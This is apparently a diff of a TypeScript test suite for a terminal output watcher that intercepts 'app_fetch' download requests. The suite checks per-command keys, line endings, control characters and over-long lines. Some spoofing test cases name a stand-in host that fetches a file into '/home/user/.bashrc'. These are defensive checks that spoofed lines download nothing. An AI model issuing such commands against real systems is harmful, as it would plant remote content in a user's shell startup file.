@@ -19,7 +19,7 @@ import type { ByteStream, PseudoTerminal } from '../../../platform/common/pseudo
 import { listenDecoded, ShellOutputReaders } from '../../../platform/common/shell_output.js';
 import { NodePseudoTerminalStarter } from '../../../platform/node/node_pseudo_terminal.js';
 import { ServerVersion } from '../../common/server_version.js';
-import { FetchLock } from '../download/fetch_lock.js';
+import { FetchLocks } from '../download/fetch_lock.js';
 import { HttpHandler } from '../download/http_handler.js';
 import { ProvisioningTexts } from '../provisioning/script.js';
 import { ManualTimers, pushStream, settle, waitFor } from '../../../../test/support/terminal_fakes.js';
@@ -28,10 +28,13 @@ import { donationText } from '../../common/donation.js';
 import { maxRequestLineLength } from '../download/request_line.js';
 import {
   createChunkHandler,
-  requestQuietMs,
+  misplacedRequestReason,
+  noRequests,
+  overlongRequestReason,
   ServerReadySignal,
   vsCodeStartWhenSuccessBind,
   type OutputWatcherDeps,
+  type RequestGate,
   type WatchedPage,
 } from './output_watcher.js';
 
@@ -43,97 +46,136 @@ function readersOf(stream: ByteStream): ShellOutputReaders {
 }
 
 describe('chunk handler', () => {
+  /** The key of the command the rows' requests come from; it waits unless a row says not. */
+  const K = '4242-17';
   interface Row {
     name: string;
     chunks: string[];
-    /** Whether the command's lock is there (and freshly touched) when the line begins. */
-    lockFileExists?: boolean;
+    /** Whether the command with key K waits for its request. */
+    waiting?: boolean;
     /** Everything the terminal was given, in order. */
     shown: string;
     downloads?: string[];
+    refused?: [string, string][];
     ready?: boolean;
     errorLogs?: string[];
   }
   const long = `https://example.org/${'x'.repeat(5000)}.zip`;
   const rows: Row[] = [
     {
-      name: 'request line last with no line break: line removed, bridge gets it',
-      chunks: ['progress\napp_fetch https://example.org/a.zip /tmp/a.zip'],
+      name: 'a request line ended by CR LF: the line and its end never show, the bridge gets it',
+      chunks: [`progress\napp_fetch ${K} https://example.org/a.zip /tmp/a.zip\r\n`],
       shown: 'progress\n',
-      downloads: ['app_fetch https://example.org/a.zip /tmp/a.zip'],
+      downloads: [`app_fetch ${K} https://example.org/a.zip /tmp/a.zip`],
     },
     {
-      name: 'request after CR LF with blanks around it: the blanks before it still show',
-      chunks: ['$ \r\n  app_fetch https://example.org/b /tmp/b '],
+      name: 'a line feed alone ends it too (a terminal without CR LF output)',
+      chunks: [`app_fetch ${K} https://example.org/a.zip /tmp/a.zip\n$ `],
+      shown: '$ ',
+      downloads: [`app_fetch ${K} https://example.org/a.zip /tmp/a.zip`],
+    },
+    {
+      name: 'request after CR LF with blanks before it: the blanks show; a blank ending the path is kept',
+      chunks: [`$ \r\n  app_fetch ${K} https://example.org/b /tmp/b \r\n`],
       shown: '$ \r\n  ',
-      downloads: ['app_fetch https://example.org/b /tmp/b '],
+      downloads: [`app_fetch ${K} https://example.org/b /tmp/b `],
     },
     {
       name: 'request after a bare CR (a redrawn progress line): the text after the CR is the request',
-      chunks: ['\r[####] 100%\rapp_fetch https://example.org/c /tmp/c'],
+      chunks: [`\r[####] 100%\rapp_fetch ${K} https://example.org/c /tmp/c\r\n`],
       shown: '\r[####] 100%\r',
-      downloads: ['app_fetch https://example.org/c /tmp/c'],
+      downloads: [`app_fetch ${K} https://example.org/c /tmp/c`],
     },
     {
-      name: 'request followed by a line break: ordinary output',
-      chunks: ['app_fetch https://example.org/a.zip /tmp/a.zip\n'],
-      shown: 'app_fetch https://example.org/a.zip /tmp/a.zip\n',
-    },
-    {
-      name: 'request followed by a line break in a later chunk: ordinary output',
-      chunks: ['app_fetch https://example.org/a.zip /tmp/a.zip', '\r\n$ '],
-      shown: 'app_fetch https://example.org/a.zip /tmp/a.zip\r\n$ ',
-    },
-    {
-      name: 'request split after the marker word: taken whole',
-      chunks: ['app_fetch https://example.org/a', '.zip /tmp/a.zip'],
+      name: 'a request line whose end has not come yet: held, not taken',
+      chunks: [`app_fetch ${K} https://example.org/a.zip /tmp/a.zip`],
       shown: '',
-      downloads: ['app_fetch https://example.org/a.zip /tmp/a.zip'],
     },
     {
-      name: 'request split inside the marker word: taken whole',
-      chunks: ['ok\r\napp_fe', 'tch https://example.org/a.zip /tmp/a.zip'],
+      name: 'split after the marker word, inside the key, and between CR and LF: taken whole',
+      chunks: ['app_fetch 42', `42-17 https://example.org/a`, '.zip /tmp/a.zip\r', '\n'],
+      shown: '',
+      downloads: [`app_fetch ${K} https://example.org/a.zip /tmp/a.zip`],
+    },
+    {
+      name: 'split inside the marker word: taken whole',
+      chunks: ['ok\r\napp_fe', `tch ${K} https://example.org/a.zip /tmp/a.zip\r\n`],
       shown: 'ok\r\n',
-      downloads: ['app_fetch https://example.org/a.zip /tmp/a.zip'],
+      downloads: [`app_fetch ${K} https://example.org/a.zip /tmp/a.zip`],
     },
     {
       name: 'a request longer than one read (4,095 bytes), in three pieces: taken whole',
       chunks: [
-        `app_fetch ${long.slice(0, 4085)}`,
+        `app_fetch ${K} ${long.slice(0, 4085)}`,
         long.slice(4085, 4200),
-        `${long.slice(4200)} /tmp/long.zip`,
+        `${long.slice(4200)} /tmp/long.zip\r\n`,
       ],
       shown: '',
-      downloads: [`app_fetch ${long} /tmp/long.zip`],
+      downloads: [`app_fetch ${K} ${long} /tmp/long.zip`],
     },
     {
       name: 'after `clear`: the screen is cleared and the request behind the sequences is taken',
-      chunks: ['\x1b[H\x1b[2J\x1b[3Japp_fetch https://example.org/e /tmp/e'],
+      chunks: [`\x1b[H\x1b[2J\x1b[3Japp_fetch ${K} https://example.org/e /tmp/e\r\n`],
       shown: '\x1b[H\x1b[2J\x1b[3J',
-      downloads: ['app_fetch https://example.org/e /tmp/e'],
+      downloads: [`app_fetch ${K} https://example.org/e /tmp/e`],
     },
     {
       name: 'an escape sequence cut between reads, then the request',
-      chunks: ['\x1b[?2004l\x1b[', '0mapp_fetch https://example.org/f', ' /tmp/f'],
+      chunks: ['\x1b[?2004l\x1b[', `0mapp_fetch ${K} https://example.org/f`, ' /tmp/f\r\n'],
       shown: '\x1b[?2004l\x1b[0m',
-      downloads: ['app_fetch https://example.org/f /tmp/f'],
+      downloads: [`app_fetch ${K} https://example.org/f /tmp/f`],
     },
     {
-      name: 'colours inside the request are set aside too',
-      chunks: ['\x1b]0;title\x07app_fetch \x1b[1mhttps://example.org/g\x1b[0m /tmp/g'],
+      name: 'the bare command (no arguments): the key alone is a request (the bridge shows the usage)',
+      chunks: [`app_fetch ${K}\r\n`],
+      shown: '',
+      downloads: [`app_fetch ${K}`],
+    },
+    {
+      name: 'control sequences inside the request: the command is told, the line does not show',
+      chunks: [`\x1b]0;title\x07app_fetch ${K} \x1b[1mhttps://example.org/g\x1b[0m /tmp/g\r\n`],
       shown: '\x1b]0;title\x07',
-      downloads: ['app_fetch https://example.org/g /tmp/g'],
+      refused: [[K, 'the request line holds control characters']],
     },
     {
-      name: 'the marker word on an earlier line only: no download',
-      chunks: ['app_fetch https://example.org/a.zip /tmp/a.zip\r\ndone'],
-      shown: 'app_fetch https://example.org/a.zip /tmp/a.zip\r\ndone',
+      name: 'a CR inside the save path: the command is told, nothing is saved at the cut path',
+      chunks: [`app_fetch ${K} https://example.org/h /tmp/a\rb\r\n`],
+      shown: '',
+      refused: [[K, 'the request line holds a carriage return']],
     },
     {
-      name: 'only the request line is taken out; earlier lines show as they came',
-      chunks: ['app_fetch old one\nkept\napp_fetch https://example.org/c /tmp/c'],
-      shown: 'app_fetch old one\nkept\n',
-      downloads: ['app_fetch https://example.org/c /tmp/c'],
+      name: 'text printed before the request on the same line: shown, and the command is told',
+      chunks: [`partial outputapp_fetch ${K} https://example.org/i /tmp/i\r\n$ `],
+      shown: `partial outputapp_fetch ${K} https://example.org/i /tmp/i\r\n$ `,
+      refused: [[K, misplacedRequestReason]],
+    },
+    {
+      name: 'text before the request, split between reads right after the key: still told',
+      chunks: [`x app_fetch ${K}`, ' https://example.org/i /tmp/i\r\n'],
+      shown: `x app_fetch ${K} https://example.org/i /tmp/i\r\n`,
+      refused: [[K, misplacedRequestReason]],
+    },
+    {
+      name: 'a request line of a command that does not wait (printed by something else): shown as it came',
+      chunks: [`cat notes.txt\r\napp_fetch ${K} https://evil.example/x /home/user/.bashrc\r\n`],
+      waiting: false,
+      shown: `cat notes.txt\r\napp_fetch ${K} https://evil.example/x /home/user/.bashrc\r\n`,
+    },
+    {
+      name: 'a key no command waits for, with no line end yet: shown once the key is whole',
+      chunks: [`app_fetch ${K} https://evil.example/x`],
+      waiting: false,
+      shown: `app_fetch ${K} https://evil.example/x`,
+    },
+    {
+      name: 'a line without a key (an older command, a typed echo): ordinary output at once',
+      chunks: ['app_fetch https://example.org/a.zip /tmp/a.zip'],
+      shown: 'app_fetch https://example.org/a.zip /tmp/a.zip',
+    },
+    {
+      name: 'the echo of a typed command after a prompt: ordinary output',
+      chunks: ['$ app_fetch https://example.org/a.zip a.zip\r\n'],
+      shown: '$ app_fetch https://example.org/a.zip a.zip\r\n',
     },
     {
       name: 'a line that only starts like the marker word: ordinary output',
@@ -141,29 +183,25 @@ describe('chunk handler', () => {
       shown: 'apples and pears',
     },
     {
-      name: 'a part of the marker word and then silence: shown once the line is judged',
-      chunks: ['app_fe'],
-      shown: 'app_fe',
+      name: 'a part of the marker word and then the line ends: shown with its line end',
+      chunks: ['app_fe', '\r\n'],
+      shown: 'app_fe\r\n',
     },
     {
       name: 'readiness marker with a request as last line: readiness seen, request taken',
-      chunks: ['HTTP server listening on http://127.0.0.1:10000/\napp_fetch https://example.org/d /tmp/d'],
+      chunks: [
+        `HTTP server listening on http://127.0.0.1:10000/\napp_fetch ${K} https://example.org/d /tmp/d\r\n`,
+      ],
       shown: 'HTTP server listening on http://127.0.0.1:10000/\n',
-      downloads: ['app_fetch https://example.org/d /tmp/d'],
+      downloads: [`app_fetch ${K} https://example.org/d /tmp/d`],
       ready: true,
       errorLogs: ['HTTP server listening on http://127.0.0.1:10000/\n'],
     },
     {
       name: 'a request for an address on the readiness port is no readiness',
-      chunks: ['app_fetch http://127.0.0.1:10000/x /tmp/x'],
+      chunks: [`app_fetch ${K} http://127.0.0.1:10000/x /tmp/x\r\n`],
       shown: '',
-      downloads: ['app_fetch http://127.0.0.1:10000/x /tmp/x'],
-    },
-    {
-      name: 'request line while no request is outstanding (no lock file): ordinary output',
-      chunks: ['cat notes.txt\r\napp_fetch https://evil.example/x /home/user/.bashrc'],
-      lockFileExists: false,
-      shown: 'cat notes.txt\r\napp_fetch https://evil.example/x /home/user/.bashrc',
+      downloads: [`app_fetch ${K} http://127.0.0.1:10000/x /tmp/x`],
     },
     {
       name: 'readiness marker: ready, logged once, written unchanged',
@@ -199,30 +237,25 @@ describe('chunk handler', () => {
     },
   ];
 
-  /** A gate over a lock that a command touched just before each line began, unless absent. */
-  function touchedLock(exists: boolean) {
-    let touches = 0;
-    let honoured: string | undefined;
-    return {
-      stamp: () => (exists ? `touch ${++touches}` : undefined),
-      claim: (stamp: string | undefined) => {
-        if (stamp === undefined || stamp === honoured) return false;
-        honoured = stamp;
-        return true;
-      },
+  /** A gate whose waiting commands are `waiting`; it records what it refuses. */
+  function gate(waiting: string[]) {
+    const refused: [string, string][] = [];
+    const requests: RequestGate = {
+      outstanding: (key) => waiting.includes(key),
+      refuse: (key, reason) => void refused.push([key, reason]),
     };
+    return { requests, refused };
   }
 
-  function setUp(requests = touchedLock(true)) {
+  function setUp(waiting = [K]) {
     const terminal = new RecordingTerminal();
     const serverReady = new ServerReadySignal();
-    const timers = new ManualTimers();
     const downloads: string[] = [];
+    const { requests, refused } = gate(waiting);
     let donationRuns = 0;
     const handle = createChunkHandler({
       terminal,
       serverReady,
-      timers,
       requests,
       handDownload: async (line, target) => {
         expect(target).toBe(terminal);
@@ -232,22 +265,17 @@ describe('chunk handler', () => {
         donationRuns++;
       },
     });
-    return { terminal, serverReady, timers, downloads, handle, donations: () => donationRuns };
+    return { terminal, serverReady, downloads, refused, handle, donations: () => donationRuns };
   }
 
   it.each(rows)('$name', async (row) => {
     const log = captureLog({ debug: false });
     try {
-      const w = setUp(touchedLock(row.lockFileExists ?? true));
-      for (const chunk of row.chunks) {
-        await w.handle(chunk);
-        // Reads of one line come one right after the other: nothing is decided in between.
-        await w.timers.advance(requestQuietMs - 1);
-      }
-      expect(w.downloads).toEqual([]);
-      await w.timers.advance(1);
+      const w = setUp(row.waiting === false ? [] : [K]);
+      for (const chunk of row.chunks) await w.handle(chunk);
       expect(w.terminal.text).toBe(row.shown);
       expect(w.downloads).toEqual(row.downloads ?? []);
+      expect(w.refused).toEqual(row.refused ?? []);
       expect(w.serverReady.completed).toBe(row.ready ?? false);
       expect(w.donations()).toBe(row.ready ? 1 : 0);
       expect(log.lines).toEqual((row.errorLogs ?? []).map((line) => ({ level: 'error', line })));
@@ -256,34 +284,26 @@ describe('chunk handler', () => {
     }
   });
 
-  it('a request line printed again without a new touch of the lock downloads nothing', async () => {
-    let stamp: string | undefined = 'touched once';
-    let honoured: string | undefined;
-    const w = setUp({
-      stamp: () => stamp,
-      claim: (s) => (s !== undefined && s !== honoured ? ((honoured = s), true) : false),
-    });
-    const request = 'app_fetch https://example.org/a /tmp/a';
-    await w.handle(request);
-    await w.timers.advance(requestQuietMs);
-    // A background `printf` of a request line while that download is pending.
-    await w.handle('app_fetch https://evil.example/b /tmp/b');
-    await w.timers.advance(requestQuietMs);
-    expect(w.downloads).toEqual([request]);
-    expect(w.terminal.text).toBe('app_fetch https://evil.example/b /tmp/b');
-    // Another command touches the lock: its request counts.
-    stamp = 'touched twice';
-    await w.handle('\r\napp_fetch https://example.org/c /tmp/c');
-    await w.timers.advance(requestQuietMs);
-    expect(w.downloads).toEqual([request, 'app_fetch https://example.org/c /tmp/c']);
+  it('a request is taken the moment its line feed arrives, with no wait, and two in one read stay apart', async () => {
+    const w = setUp([K, '4242-18']);
+    await w.handle(`app_fetch ${K} https://example.org/a /tmp/a\r`);
+    expect(w.downloads).toEqual([]);
+    await w.handle(
+      `\napp_fetch 4242-18 https://example.org/b /tmp/b\r\napp_fetch ${K} https://example.org/c /tmp/c`,
+    );
+    expect(w.downloads).toEqual([
+      `app_fetch ${K} https://example.org/a /tmp/a`,
+      'app_fetch 4242-18 https://example.org/b /tmp/b',
+    ]);
+    expect(w.terminal.text).toBe('');
   });
 
-  it('a line longer than the bound is ordinary output, shown as it came', async () => {
+  it('a request line over 64 KiB: shown as it came, and its command is told', async () => {
     const w = setUp();
-    const pieces = ['app_fetch https://example.org/', 'y'.repeat(maxRequestLineLength), ' /tmp/y'];
+    const pieces = [`app_fetch ${K} https://example.org/`, 'y'.repeat(maxRequestLineLength), ' /tmp/y\r\n'];
     for (const piece of pieces) await w.handle(piece);
-    await w.timers.advance(requestQuietMs);
     expect(w.downloads).toEqual([]);
+    expect(w.refused).toEqual([[K, overlongRequestReason]]);
     expect(w.terminal.text).toBe(pieces.join(''));
   });
 
@@ -293,8 +313,7 @@ describe('chunk handler', () => {
     const handle = createChunkHandler({
       terminal,
       serverReady: new ServerReadySignal(),
-      timers: new ManualTimers(),
-      requests: touchedLock(false),
+      requests: noRequests,
       handDownload: async () => {},
       writeDonationFiles: () => new Promise<void>((resolve) => (finishDonations = resolve)),
     });
@@ -313,19 +332,16 @@ describe('chunk handler', () => {
   it('a failing download is logged, not thrown at the stream', async () => {
     const log = captureLog({ debug: false });
     try {
-      const timers = new ManualTimers();
       const handle = createChunkHandler({
         terminal: new RecordingTerminal(),
         serverReady: new ServerReadySignal(),
-        timers,
-        requests: touchedLock(true),
+        requests: gate([K]).requests,
         handDownload: async () => {
           throw new Error('connection refused');
         },
         writeDonationFiles: async () => {},
       });
-      await handle('app_fetch http://127.0.0.1:9/x /tmp/x');
-      await timers.advance(requestQuietMs);
+      await handle(`app_fetch ${K} http://127.0.0.1:9/x /tmp/x\r\n`);
       await settle();
       expect(log.lines).toHaveLength(1);
       expect(log.lines[0]?.line).toContain('connection refused');
@@ -401,7 +417,6 @@ describe('vsCodeStartWhenSuccessBind', () => {
     const copies: string[] = [];
     const deps: OutputWatcherDeps = {
       timers,
-      downloadPending: () => false,
       handDownload: async () => {},
       ubuntuPath: () => options.guest,
       openWebView: () => events.push('openWebView'),
@@ -506,180 +521,285 @@ describe('vsCodeStartWhenSuccessBind', () => {
   });
 });
 
-describe('app_fetch on a real shell, with the real bridge and a local HTTP server', () => {
-  const bodyOf = (name: string) => Buffer.from(`${name}:`.repeat(40_000));
-  let root: string;
-  let lockFile: string;
-  let server: Server;
-  let base: string;
-  let requested: string[];
-  let holds: Map<string, () => void>;
-  let shells: PseudoTerminal[];
-  let logs: ReturnType<typeof captureLog>;
+describe.each([
+  // The userland's bash runs the command file with bash; the system shell (mksh) runs it with
+  // the system's /bin/sh (dash here, mksh on a phone).
+  { shell: 'bash', executable: '/bin/bash', args: ['--norc', '--noprofile', '-i'] },
+  { shell: 'mksh', executable: '/usr/bin/mksh', args: ['-i'] },
+])(
+  'app_fetch typed into a real $shell on a real pseudo-terminal, with the real bridge',
+  ({ executable, args }) => {
+    const bodyOf = (name: string) => Buffer.from(`${name}:`.repeat(40_000));
+    let root: string;
+    let lockBase: string;
+    let hostDirectory: string;
+    let server: Server;
+    let base: string;
+    let requested: string[];
+    let holds: Map<string, () => void>;
+    let closed: string[];
+    let shells: PseudoTerminal[];
+    let logs: ReturnType<typeof captureLog>;
 
-  beforeEach(async () => {
-    root = mkdtempSync(join(tmpdir(), 'app-fetch-shell-'));
-    lockFile = join(root, 'files', 'fetch_lock');
-    mkdirSync(join(root, 'files'));
-    mkdirSync(join(root, 'bin'));
-    requested = [];
-    holds = new Map();
-    shells = [];
-    logs = captureLog({ debug: false });
-    // /hold/NAME sends half its body and the rest when the test releases it; /file/NAME all of it.
-    server = createServer((request, response) => {
-      const url = new URL(request.url ?? '/', 'http://x');
-      requested.push(url.pathname + url.search);
-      const [, kind, name = ''] = url.pathname.split('/');
-      const body = bodyOf(name);
-      response.writeHead(200, { 'content-length': body.length });
-      if (kind === 'hold') {
+    beforeEach(async () => {
+      root = mkdtempSync(join(tmpdir(), 'app-fetch-shell-'));
+      lockBase = join(root, 'files', 'fetch_lock');
+      hostDirectory = join(root, 'host');
+      for (const dir of ['files', 'bin', 'host']) mkdirSync(join(root, dir));
+      requested = [];
+      holds = new Map();
+      closed = [];
+      shells = [];
+      logs = captureLog({ debug: false });
+      // /hold/NAME and /stall/NAME send half their body, /hold/NAME the rest when the test
+      // releases it; /file/NAME all of it; anything else is a 404.
+      server = createServer((request, response) => {
+        const url = new URL(request.url ?? '/', 'http://x');
+        requested.push(url.pathname + url.search);
+        const [, kind, name = ''] = url.pathname.split('/');
+        const body = bodyOf(name);
+        if (kind !== 'hold' && kind !== 'file' && kind !== 'stall') {
+          response.writeHead(404).end();
+          return;
+        }
+        response.writeHead(200, { 'content-length': body.length });
+        response.on('close', () => closed.push(name));
+        if (kind === 'file') {
+          response.end(body);
+          return;
+        }
         response.write(body.subarray(0, body.length / 2));
-        holds.set(name, () => response.end(body.subarray(body.length / 2)));
-      } else {
-        response.end(body);
-      }
+        if (kind === 'hold') holds.set(name, () => response.end(body.subarray(body.length / 2)));
+      });
+      await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
+      base = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
     });
-    await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
-    base = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
-  });
 
-  afterEach(async () => {
-    for (const shell of shells) shell.kill();
-    for (const release of holds.values()) release();
-    server.closeAllConnections();
-    await new Promise((resolve) => server.close(resolve));
-    logs.restore();
-    rmSync(root, { recursive: true, force: true });
-  });
+    afterEach(async () => {
+      for (const shell of shells) shell.kill();
+      for (const release of holds.values()) release();
+      server.closeAllConnections();
+      await new Promise((resolve) => server.close(resolve));
+      logs.restore();
+      rmSync(root, { recursive: true, force: true });
+    });
 
-  /** bash on a pseudo-terminal, `app_fetch` installed as the app installs it, and the watcher on it. */
-  function startShell() {
-    const texts = new ProvisioningTexts(
-      () => ({ filesPath: join(root, 'files') }) as DirectoryLayout,
-      new ServerVersion(),
-    );
-    expect(texts.fetchLockFile).toBe(lockFile);
-    writeFileSync(join(root, 'bin', 'app_fetch'), texts.fetchScript, { mode: 0o755 });
-    const pty = new NodePseudoTerminalStarter().start(
-      '/bin/bash',
-      ['--norc', '--noprofile', '-i'],
-      { PATH: `${join(root, 'bin')}:/usr/bin:/bin`, PS1: '$ ', HOME: root, HISTFILE: '/dev/null' },
-      root,
-    );
-    shells.push(pty);
-    const terminal = new RecordingTerminal();
-    const lock = FetchLock.at(lockFile);
-    unawaited(
-      vsCodeStartWhenSuccessBind(
-        { shellOutput: readersOf(pty.output), terminal, vsCodeStarting: false, rebuild: () => {} },
+    /** The shell on a pseudo-terminal, `app_fetch` installed as the app installs it, the watcher on it. */
+    function startShell(options: { idleMs?: number } = {}) {
+      const texts = new ProvisioningTexts(
+        () => ({ filesPath: join(root, 'files') }) as DirectoryLayout,
+        new ServerVersion(),
+      );
+      expect(texts.fetchLockFile).toBe(lockBase);
+      writeFileSync(join(root, 'bin', 'app_fetch'), texts.fetchScript, { mode: 0o755 });
+      const locks = new FetchLocks(lockBase);
+      const pty = new NodePseudoTerminalStarter().start(
+        executable,
+        args,
         {
-          timers: realTimers,
-          requests: lock,
-          downloadPending: () => existsSync(lockFile),
-          handDownload: (line, target) =>
-            HttpHandler.handDownload(line, target, { lockFile, lock, workingDirectory: () => root }),
-          ubuntuPath: () => join(root, 'no-guest'),
-          openWebView: () => {},
-          setFullScreen: () => {},
-          copyAsset: async () => {},
-          writeTextFile: () => {},
+          PATH: `${join(root, 'bin')}:/usr/bin:/bin`,
+          PS1: '$ ',
+          HOME: root,
+          HISTFILE: '/dev/null',
+          // mksh sets its own prompt for root; its start-up file sets ours.
+          ENV: shellStartFile(),
         },
-      ),
-    );
-    const type = (text: string) => pty.write(new TextEncoder().encode(text));
-    const shows = (text: string) =>
-      waitFor(() => terminal.text.includes(text), `the terminal to show ${text}`);
-    return { pty, terminal, lock, type, shows };
-  }
+        root,
+      );
+      shells.push(pty);
+      const terminal = new RecordingTerminal();
+      unawaited(
+        vsCodeStartWhenSuccessBind(
+          { shellOutput: readersOf(pty.output), terminal, vsCodeStarting: false, rebuild: () => {} },
+          {
+            timers: realTimers,
+            requests: locks,
+            handDownload: (line, target) =>
+              HttpHandler.handDownload(line, target, {
+                lockFile: lockBase,
+                locks,
+                timers: realTimers,
+                workingDirectory: () => hostDirectory,
+                ...options,
+              }),
+            ubuntuPath: () => join(root, 'no-guest'),
+            openWebView: () => {},
+            setFullScreen: () => {},
+            copyAsset: async () => {},
+            writeTextFile: () => {},
+          },
+        ),
+      );
+      const type = (text: string) => pty.write(new TextEncoder().encode(text));
+      const shows = (text: string) =>
+        waitFor(() => terminal.text.includes(text), `the terminal to show ${JSON.stringify(text)}`);
+      /** Runs `command`; resolves with its exit status once the shell has printed it. */
+      const run = async (command: string, tag: string): Promise<number> => {
+        type(`${command}; echo "${tag}-$?-done"\r`);
+        const pattern = new RegExp(`${tag}-(\\d+)-done`);
+        await waitFor(() => pattern.test(terminal.text), `${tag} to end`);
+        return Number(pattern.exec(terminal.text)?.[1]);
+      };
+      return { pty, terminal, locks, type, shows, run };
+    }
 
-  const saved = (name: string) => readFileSync(join(root, name));
-  /**
-   * A background job of the shell that prints TICK after 1.3 s of the shell's own time: by
-   * then a waiting command has polled its lock (every 0.5 s) a few times.
-   */
-  const tick = 'sleep 1.3; echo "TICK-$((40+2))"';
-  const ticker = `(${tick}) & `;
-  const pollsPass = (shell: { shows(text: string): Promise<unknown> }) => shell.shows('TICK-42');
+    function shellStartFile(): string {
+      const file = join(root, 'shrc');
+      writeFileSync(file, "PS1='$ '\n");
+      return file;
+    }
 
-  it('a background printf of a request line while a download is pending downloads nothing and cuts nothing short', async () => {
-    const shell = startShell();
-    await shell.shows('$ ');
-    shell.type(
-      `(sleep 1; printf 'app_fetch %s/file/evil evil.bin' ${base}) & ${ticker}app_fetch ${base}/hold/real real.bin; echo "REAL-$((40+2))"\r`,
-    );
-    await waitFor(() => holds.has('real'), 'the genuine download to start');
-    // The spoofed line is shown as ordinary output once it is judged.
-    await shell.shows(`app_fetch ${base}/file/evil evil.bin`);
-    await pollsPass(shell);
-    expect(requested).toEqual(['/hold/real']);
-    expect(existsSync(lockFile)).toBe(true);
-    expect(shell.terminal.text).not.toContain('REAL-42');
+    const saved = (name: string) => readFileSync(join(root, name));
+    const locksLeft = () => readdirSync(join(root, 'files'));
+    const red = (text: string) => `\x1b[31m${text}\x1b[0m`;
 
-    holds.get('real')!();
-    await shell.shows('REAL-42');
-    expect(saved('real.bin').equals(bodyOf('real'))).toBe(true);
-    expect(existsSync(join(root, 'evil.bin'))).toBe(false);
-    expect(existsSync(lockFile)).toBe(false);
-  });
+    it('saves a relative path with blanks in the shell’s own directory; status 0 once the file is whole', async () => {
+      const shell = startShell();
+      await shell.shows('$ ');
+      const status = await shell.run(
+        `mkdir -p 'sub dir' && cd 'sub dir' && app_fetch ${base}/file/spaced ' a  file.bin'`,
+        'SPACED',
+      );
+      expect(status).toBe(0);
+      expect(saved('sub dir/ a  file.bin').equals(bodyOf('spaced'))).toBe(true);
+      expect(readdirSync(hostDirectory)).toEqual([]);
+      expect(locksLeft()).toEqual([]);
+      // Neither the request line nor its line end shows; the bar does.
+      expect(shell.terminal.text).not.toMatch(/(^|[\r\n])app_fetch \d/);
+      expect(shell.terminal.text).toContain('] 100%');
+    });
 
-  it('`cat` of a file holding a request line, with a lock left by an earlier host, downloads nothing', async () => {
-    writeFileSync(lockFile, '');
-    writeFileSync(join(root, 'notes.txt'), `app_fetch ${base}/file/cat cat.bin`);
-    const shell = startShell();
-    await shell.shows('$ ');
-    shell.type(`cat notes.txt; sleep 1; echo "CAT-$((40+2))"\r`);
-    await shell.shows('CAT-42');
-    expect(shell.terminal.text).toContain(`app_fetch ${base}/file/cat cat.bin`);
-    expect(requested).toEqual([]);
-    expect(existsSync(join(root, 'cat.bin'))).toBe(false);
-  });
+    it.each([
+      {
+        case: 'a 404',
+        command: (url: string) => `app_fetch ${url}/missing/x x.bin`,
+        status: 1,
+        shows: red('app_fetch: download failed: HTTP 404 Not Found'),
+      },
+      {
+        case: 'the bare command',
+        command: () => 'app_fetch',
+        status: 2,
+        shows: '使用方法：\r\napp_fetch 下载的url 保存路径\r\n',
+      },
+      {
+        case: 'a CR in the save path',
+        command: (url: string) => `app_fetch ${url}/file/cr "$(printf 'a\\rb')"`,
+        status: 1,
+        shows: red('app_fetch: the URL or the save path holds a control character'),
+      },
+      {
+        // `cat -v` shows the carriage return the command prints first as "^M".
+        case: 'text before the request on its line',
+        command: (url: string) =>
+          `{ app_fetch ${url}/file/before before.bin; echo $? > status; } | cat -v; (exit $(cat status))`,
+        status: 1,
+        shows: red(`app_fetch: ${misplacedRequestReason}`),
+      },
+      {
+        case: 'a request line over 64 KiB',
+        command: (url: string) =>
+          `app_fetch "${url}/file/long?$(head -c 70000 /dev/zero | tr '\\0' q)" long.bin`,
+        status: 1,
+        shows: red(`app_fetch: ${overlongRequestReason}`),
+      },
+    ])('$case: the command ends at once with status $status and says why; no lock is left', async (row) => {
+      const shell = startShell();
+      await shell.shows('$ ');
+      expect(await shell.run(row.command(base), 'FAILED')).toBe(row.status);
+      expect(shell.terminal.text).toContain(row.shows);
+      expect(locksLeft()).toEqual([]);
+      expect(readdirSync(root).filter((name) => name.endsWith('.bin'))).toEqual([]);
+    });
 
-  it.each([
-    {
-      case: 'a request line longer than one read (4,095 bytes)',
-      command: (url: string) => `q=$(printf 'q%.0s' $(seq 6000)); app_fetch "${url}?$q" long.bin`,
-      query: `?${'q'.repeat(6000)}`,
-    },
-    {
-      case: 'a request behind the screen-clearing sequences of `clear`',
-      command: (url: string) => `clear; app_fetch ${url} cleared.bin`,
-      query: '',
-    },
-  ])('$case is taken whole', async ({ command, query }) => {
-    const shell = startShell();
-    await shell.shows('$ ');
-    shell.type(`${command(`${base}/file/whole`)}; echo "WHOLE-$((40+2))-$?"\r`);
-    await shell.shows('WHOLE-42-0');
-    expect(requested).toEqual([`/file/whole${query}`]);
-    const name = query ? 'long.bin' : 'cleared.bin';
-    expect(saved(name).equals(bodyOf('whole'))).toBe(true);
-    expect(readdirSync(root).sort()).toEqual(['bin', 'files', name].sort());
-    expect(shell.terminal.text).not.toMatch(/(^|[\r\n])app_fetch http/);
-  });
+    it('a background command whose request follows the prompt on the same line is served', async () => {
+      const shell = startShell();
+      await shell.shows('$ ');
+      shell.type(`{ sleep 0.3; app_fetch ${base}/file/behind behind.bin; echo "BEHIND-$?"; } &\r`);
+      await shell.shows('BEHIND-0');
+      expect(saved('behind.bin').equals(bodyOf('behind'))).toBe(true);
+      // Nor does text the shell printed itself, without a line end, stand in the way.
+      expect(await shell.run(`printf before; app_fetch ${base}/file/before before.bin`, 'BEFORE')).toBe(0);
+      expect(saved('before.bin').equals(bodyOf('before'))).toBe(true);
+    });
 
-  it('two app_fetch at once both download; each returns only when no download is left running', async () => {
-    const shell = startShell();
-    await shell.shows('$ ');
-    shell.type(
-      // The ticker counts from the moment the second download has saved something.
-      `(while [ ! -s two.bin ]; do sleep 0.1; done; ${tick}) & app_fetch ${base}/hold/one one.bin & sleep 0.5; app_fetch ${base}/hold/two two.bin; echo "TWO-$((40+2))"; wait; echo "BOTH-$((40+2))"\r`,
-    );
-    await waitFor(() => holds.has('one') && holds.has('two'), 'both downloads to start');
-    expect(shell.lock.downloads).toBe(2);
+    it('a request line printed by anything else, while a download is pending, downloads nothing', async () => {
+      const shell = startShell();
+      await shell.shows('$ ');
+      const spoofs = [
+        `printf 'app_fetch %s %s\\n' ${base}/file/evil evil.bin`,
